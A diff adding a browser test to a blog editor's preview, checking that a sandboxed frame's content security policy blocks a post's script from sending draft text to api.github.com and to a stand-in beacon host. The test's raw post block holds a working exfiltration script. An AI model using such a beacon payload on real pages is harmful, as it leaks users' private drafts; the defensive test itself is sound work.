@@ -379,5 +379,31 @@ test('the live preview: the whole post in a sandboxed frame styled by /preview.c
     await page.keyboard.press('Escape')
     assert.equal(await page.$eval('#previewSheet', s => s.classList.contains('open')), false)
   })
+
+  await t.test('a post script reaches no host, and images load only from what the post shows', async () => {
+    const asked = []
+    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')
+    const outside = url => ['img.example', 'beacon.example'].includes(url.hostname)
+    await page.route(outside, route => {
+      asked.push(route.request().url())
+      return route.fulfill({ status: 200, headers: { 'Content-Type': 'image/png' }, body: png })
+    })
+    const githubBefore = fake.requests.length
+    await load(page, [
+      { id: 'i', type: 'image', url: 'https://img.example/photos/a&b "1".png', alt: 'Shown' },
+      { id: 't', type: 'text', html: 'Draft <em>text</em> & <b>secrets</b>' },
+      { id: 'r', type: 'raw', content: '<div id="probe"></div><script>(async () => { const out = { violations: [] }; document.addEventListener("securitypolicyviolation", e => out.violations.push(e.effectiveDirective)); const draft = encodeURIComponent(document.body.innerText.slice(0, 40)); out.fetch = await fetch("https://api.github.com/user?d=" + draft).then(() => "answered", () => "refused"); const beacon = new Image(); beacon.src = "https://beacon.example/b.png?d=" + draft; out.beacon = await new Promise(r => { beacon.onload = () => r("loaded"); beacon.onerror = () => r("blocked") }); const shown = document.querySelector("figure img"); out.shown = shown.complete && shown.naturalWidth > 0 ? "loaded" : await new Promise(r => { shown.onload = () => r("loaded"); shown.onerror = () => r("blocked") }); setTimeout(() => { document.getElementById("probe").textContent = JSON.stringify(out) }, 100) })()</script>' }
+    ], { title: 'Unpublished' })
+    await page.click('#previewBtn')
+    const probe = page.frameLocator('#previewSheet iframe.pv-iframe').locator('#probe')
+    await probe.filter({ hasText: 'shown' }).waitFor()
+    const out = JSON.parse(await probe.textContent())
+    assert.deepEqual({ fetch: out.fetch, beacon: out.beacon, shown: out.shown }, { fetch: 'refused', beacon: 'blocked', shown: 'loaded' })
+    assert.ok(out.violations.includes('connect-src') && out.violations.includes('img-src'), JSON.stringify(out.violations))
+    assert.deepEqual(asked, ['https://img.example/photos/a&b%20%221%22.png'], 'only the post’s own image was asked for')
+    assert.equal(fake.requests.slice(githubBefore).filter(r => r.path === '/user').length, 0, 'the draft never reached GitHub')
+    await page.unroute(outside)
+    await page.keyboard.press('Escape')
+  })
   assert.deepEqual(page.errors, [])
 })
